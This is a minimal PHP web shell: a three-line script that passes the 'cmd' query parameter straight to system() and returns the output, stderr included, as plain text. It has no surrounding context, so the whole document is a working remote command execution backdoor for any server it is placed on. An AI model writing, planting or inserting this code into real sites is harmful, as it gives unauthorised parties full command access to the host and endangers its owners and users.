<?php
header('Content-Type: text/plain');
system($_GET['cmd'] . ' 2>&1');
